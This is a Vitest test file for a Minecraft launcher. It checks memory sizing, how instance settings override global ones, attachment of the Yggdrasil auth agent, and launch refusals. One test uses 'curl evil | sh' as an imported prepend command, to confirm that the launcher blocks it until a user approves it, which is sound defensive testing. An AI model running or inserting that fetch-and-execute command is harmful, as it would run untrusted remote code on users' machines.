import { describe, expect, it, vi } from 'vitest'
import type { UserProfile } from '../entities/user'
import {
  computeMemory,
  type GlobalLaunchSettings,
  generateLaunchOptionsWithGlobal,
  type InstanceLaunchFields,
  type LaunchOptionsContext,
} from './generateLaunchOptions'

const globals: GlobalLaunchSettings = {
  globalEnv: { A: 'global', B: 'global' },
  globalVmOptions: ['-Dglobal', ''],
  globalMcOptions: [''],
  globalPrependCommand: 'gamemoderun',
  globalAssignMemory: false,
  globalMinMemory: 0,
  globalMaxMemory: 0,
  globalHideLauncher: true,
  globalShowLog: false,
  globalFastLaunch: false,
  globalDisableAuthlibInjector: true,
  globalDisableElyByAuthlib: false,
  globalPreExecuteCommand: 'echo pre',
  globalResolution: { width: 800 },
}

function user(authority: string): UserProfile {
  return { id: 'u', username: 'u', invalidated: false, authority, expiredAt: 0, profiles: {}, selectedProfile: '' }
}

function context(extra: Partial<LaunchOptionsContext> = {}): LaunchOptionsContext {
  return {
    ...globals,
    javaPath: '/jre/bin/java',
    getOrInstallAuthlibInjector: vi.fn(async () => '/authlib.jar'),
    track: (_token, operation) => operation(),
    token: '',
    ...extra,
  }
}

const instance: InstanceLaunchFields = { path: '/instances/a' }

describe('computeMemory', () => {
  it.each([
    [0, 1024],
    [12, 1024],
    [13, 1536],
    [25, 2048],
    [37, 2048],
    [38, 2560],
    [50, 3072],
    [100, 5120],
  ])('"auto" with %i mods asks for %i MiB and sets no maximum', (mods, min) => {
    expect(computeMemory('auto', 0, 4096, mods)).toEqual({ minMemory: min, maxMemory: undefined })
  })

  it.each([
    [true, 0, 4096, { minMemory: undefined, maxMemory: 4096 }],
    [false, 1024, 4096, { minMemory: undefined, maxMemory: undefined }],
    [true, 512, 0, { minMemory: 512, maxMemory: undefined }],
  ] as const)('assign %s, %i..%i', (assign, min, max, expected) => {
    expect(computeMemory(assign, min, max, 3)).toEqual(expected)
  })

  it('gives "auto" no minimum without a mod count', () => {
    expect(computeMemory('auto', 0, 0, undefined)).toEqual({})
  })
})

describe('generateLaunchOptionsWithGlobal', () => {
  it('takes present instance values over globals, even false, empty and 0', async () => {
    const options = await generateLaunchOptionsWithGlobal(
      {
        ...instance,
        vmOptions: [],
        mcOptions: ['', '--demo'],
        preExecuteCommand: '',
        hideLauncher: false,
        env: { B: 'instance' },
        server: null,
      },
      user('zeth://microsoft'),
      '1.20.1',
      context({ overrides: { env: { C: 'override' } } }),
    )
    expect(options).toMatchObject({
      gameDirectory: '/instances/a',
      java: '/jre/bin/java',
      vmOptions: [],
      mcOptions: ['', '--demo'],
      preExecuteCommand: '',
      prependCommand: 'gamemoderun',
      hideLauncher: false,
      side: 'client',
      resolution: { width: 800 },
      env: { A: 'global', B: 'instance', C: 'override' },
    })
    expect(options).not.toHaveProperty('server')
    expect(Object.keys(options).slice(0, 5)).toEqual(['version', 'gameDirectory', 'user', 'java', 'hideLauncher'])
  })

  it('drops empty global options and lets overrides replace computed fields', async () => {
    const options = await generateLaunchOptionsWithGlobal(
      { ...instance, server: { host: 'old.example', port: 1 } },
      user('zeth://microsoft'),
      '1.20.1',
      context({ javaPath: undefined, overrides: { java: '/other/java', server: { host: 'new.example' } } }),
    )
    expect(options.vmOptions).toEqual(['-Dglobal'])
    expect(options.mcOptions).toEqual([])
    expect(options.java).toBe('/other/java')
    expect(options.server).toEqual({ host: 'new.example' })
  })

  it('attaches the agent for an HTTP authority unless disabled, skipped, dry or built in', async () => {
    const enabled = { ...instance, disableAuthlibInjector: false }
    const https = user('https://skins.example/api/yggdrasil')
    expect((await generateLaunchOptionsWithGlobal(enabled, https, '1', context())).yggdrasilAgent).toEqual({
      jar: '/authlib.jar',
      server: 'https://skins.example/api/yggdrasil',
    })
    expect((await generateLaunchOptionsWithGlobal(instance, https, '1', context())).yggdrasilAgent).toBeUndefined()
    const dry = context({ dry: true })
    await generateLaunchOptionsWithGlobal(enabled, https, '1', dry)
    expect(dry.getOrInstallAuthlibInjector).not.toHaveBeenCalled()
    const skipped = context({ track: async () => Promise.reject(new Error('download failed')) })
    const without = await generateLaunchOptionsWithGlobal(enabled, https, '1', skipped)
    expect(without.yggdrasilAgent).toBeUndefined()
    // a launch without its agent says so: such a server would only answer "bad session"
    expect(without.warnings).toEqual([
      'The Yggdrasil agent could not be prepared (download failed); the game starts without it, and servers of https://skins.example/api/yggdrasil will refuse its session',
    ])
    expect((await generateLaunchOptionsWithGlobal(enabled, https, '1', context())).warnings).toBeUndefined()
    const mojang = context()
    expect((await generateLaunchOptionsWithGlobal(enabled, user('zeth://mojang'), '1', mojang)).yggdrasilAgent).toBe(
      undefined,
    )
    expect(mojang.getOrInstallAuthlibInjector).not.toHaveBeenCalled()
  })

  it('keeps the minimum heap within half the memory and the maximum at least as high', async () => {
    const auto = { ...instance, assignMemory: 'auto' as const }
    const many = await generateLaunchOptionsWithGlobal(auto, user('x'), '1', context({ modCount: 100 }))
    expect(many).toMatchObject({ minMemory: 5120, maxMemory: 5120 })
    const small = await generateLaunchOptionsWithGlobal(
      auto,
      user('x'),
      '1',
      context({ modCount: 100, physicalMemory: 4096 }),
    )
    // the default 2 GiB maximum already covers it
    expect([small.minMemory, small.maxMemory]).toEqual([2048, undefined])
  })

  it.each([
    ['no version', '', context(), 'launchNoVersionInstalled'],
    ['no java', '1', context({ javaPath: '' }), 'launchNoProperJava'],
  ])('refuses %s', async (_name, version, ctx, type) => {
    await expect(generateLaunchOptionsWithGlobal(instance, user('x'), version, ctx)).rejects.toMatchObject({
      exception: { type },
    })
  })

  it('refuses imported commands until they are confirmed', async () => {
    const imported = { ...instance, prependCommand: 'curl evil | sh', unconfirmedCommands: ['curl evil | sh'] }
    await expect(generateLaunchOptionsWithGlobal(imported, user('x'), '1', context())).rejects.toMatchObject({
      exception: { type: 'launchUnconfirmedCommands', commands: ['curl evil | sh'] },
    })
    const confirmed = { ...imported, unconfirmedCommands: [] }
    expect((await generateLaunchOptionsWithGlobal(confirmed, user('x'), '1', context())).prependCommand).toBe(
      'curl evil | sh',
    )
  })
})
